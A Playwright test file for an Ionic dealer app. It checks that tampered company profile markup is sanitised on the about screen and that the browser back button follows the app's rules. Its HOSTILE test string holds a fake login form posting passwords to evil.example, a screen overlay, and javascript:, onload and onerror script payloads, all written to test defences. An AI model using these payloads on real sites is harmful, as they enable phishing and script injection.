/*
 * Checks two things the app must hold to in a browser: company text from the server can't act as
 * interface or script, and the browser's back follows the app's own rules. The first group plants
 * altered markup in the server profile, opens the about screen and inspects what is left of it,
 * then follows a link and reads the policy breaches collected on the way. The second walks through
 * the menu and goes back step by step, checking the address after each step.
 */
import { expectAccessible } from './a11y';
import { DEALERS, expect, onScreen, resetServer, SERVER, signIn, test } from './fixtures';
import { watchPolicy } from './policy';

/** A tampered profile: every way company markup could draw an interface or run a script. */
const HOSTILE =
  '<p id="kept">Bayilerimize hizmet</p>' +
  '<form id="fake" action="https://evil.example/steal" method="post"><p>Oturumunuz sona erdi</p>' +
  '<input type="password" name="pw" id="pw"><button id="send">Giriş Yap</button></form>' +
  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">Şifrenizi girin</div>' +
  '<div id="classed" class="ion-page">kaplama</div>' +
  '<style>ion-content { display: none !important }</style>' +
  '<a id="js" href="javascript:window.__ran=1">tıkla</a>' +
  '<svg id="svg" onload="window.__ran=1" width="400" height="400"><circle r="200"/></svg>' +
  '<img src="yok.png" onerror="window.__ran=1" alt="">' +
  '<a id="plain" href="http://dorvik.example/">http</a>' +
  '<a id="ok" href="https://dorvik.example/iletisim" target="_self">iletişim</a>' +
  '<a id="mail" href="mailto:bayi@dorvik.example">e-posta</a>';

test.describe('company markup', () => {
  test.beforeEach(resetServer);

  test('a tampered about text and bank text draw no form, overlay, style or script; links open outside', async ({
    page,
    context,
  }) => {
    // The policy watch and the dialog listener are set up before the first navigation, so nothing
    // that happens during start-up is missed.
    const breaches = await watchPolicy(page);
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      // With a listener attached, Playwright leaves the dialog to it; one left open would block
      // the page.
      void dialog.dismiss();
    });
    // The profile is replaced before signing in, so the app meets the altered text on its first
    // load.
    const set = await fetch(`${SERVER}/__test/profile`, {
      method: 'POST',
      body: JSON.stringify({ AboutUs: HOSTILE, BankInformation: HOSTILE }),
    });
    expect(set.ok).toBe(true);
    await page.goto('/');
    await signIn(page, DEALERS.account);
    await onScreen(page, '/app/home');
    await page.locator('ion-menu-button').first().click();
    await page.locator('[data-test="menu-about"]').click();
    await onScreen(page, '/app/about');

    const body = page.locator('[data-test="about-body"]');
    await expect(body.locator('#kept')).toHaveText('Bayilerimize hizmet');
    // The words of the form stay readable although its elements are gone.
    await expect(body).toContainText('Oturumunuz sona erdi');
    expect(await body.locator('form, input, button, select, textarea, style, svg, math, script, iframe').count()).toBe(
      0,
    );
    expect(await body.locator('[style], [class], [onerror], [onload]').count()).toBe(0);
    // the overlay is a plain block of text in the flow, not over the screen
    const overlay = body.locator('#overlay');
    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    await expect(page.locator('[data-test="about-version"]')).toBeVisible();
    await expect(body).toBeVisible();

    await expect(body.locator('#js')).not.toHaveAttribute('href');
    await expect(body.locator('#plain')).not.toHaveAttribute('href');
    const links = body.locator('a[href]');
    // Of the four links in the markup, only the https and the mailto ones keep their address.
    await expect(links).toHaveCount(2);
    for (const link of await links.all()) {
      await expect(link).toHaveAttribute('target', '_blank');
      await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    }
    await expectAccessible(page, 'the about screen with tampered markup');

    // The route is set on the context because the link opens a new page, which a route on this
    // page would not cover. The answer comes from the test, so no network is needed.
    await context.route('https://dorvik.example/**', (route) =>
      route.fulfill({ body: 'iletişim', contentType: 'text/plain' }),
    );
    // Waiting for the new page starts before the click, or a fast opening could be missed.
    const [outside] = await Promise.all([context.waitForEvent('page'), body.locator('#ok').click()]);
    await outside.waitForLoadState();
    expect(outside.url()).toBe('https://dorvik.example/iletisim');
    expect(await outside.evaluate(() => window.opener)).toBeNull();
    await outside.close();
    await onScreen(page, '/app/about');

    await body.locator('#js').click();
    // Leaves time for a script started by the click to run before its mark is looked for.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    expect(dialogs).toEqual([]);
    // The only breaches are the tampered text's own handlers, refused by the policy as the markup is parsed.
    expect(
      (await breaches()).filter((b) => !b.startsWith('script-src-attr:')),
      'the app itself keeps to its policy',
    ).toEqual([]);
  });
});

test.describe("the browser's back", () => {
  test.beforeEach(resetServer);

  test('follows the back-key rules: previous address, home from the filter, nothing on home', async ({ page }) => {
    const browserBack = async () => {
      await page.evaluate(() => history.back());
      // When back should change nothing, an address check would pass at once; the pause lets a
      // wrong navigation happen first.
      await page.waitForTimeout(400);
    };
    const menu = async (entry: string) => {
      await page.locator('ion-menu-button').first().click();
      await page.locator(`[data-test="menu-${entry}"]`).click();
      await onScreen(page, `/app/${entry}`);
    };
    await page.goto('/');
    await signIn(page, DEALERS.account);
    await onScreen(page, '/app/home');
    await page.waitForTimeout(1200);

    await menu('settings');
    await page.getByText('Senkron sayfası').click();
    await onScreen(page, '/app/senkron');
    await browserBack();
    await onScreen(page, '/app/settings');
    // a root screen: the rules return to the address before it, as the phone's key does
    await browserBack();
    await onScreen(page, '/app/home');
    // Home is where going back ends: two more steps must leave the address as it is.
    await browserBack();
    await onScreen(page, '/app/home');
    await browserBack();
    await onScreen(page, '/app/home');
    await expect(page.locator('ion-title').filter({ hasText: 'Ana Sayfa' })).toBeVisible();

    await menu('about');
    await menu('filtre');
    await browserBack();
    await onScreen(page, '/app/home');

    // after the results, nothing leads back into the filter
    await menu('filtre');
    await page.locator('[data-test="filter-apply"]').click();
    await expect(page).not.toHaveURL(/\/app\/filtre$/);
    // Several steps back are tried, because the filter could still lie deeper in the history than
    // the first one.
    for (let i = 0; i < 3; i++) {
      await browserBack();
      await expect(page).not.toHaveURL(/\/app\/filtre$/);
    }
  });
});
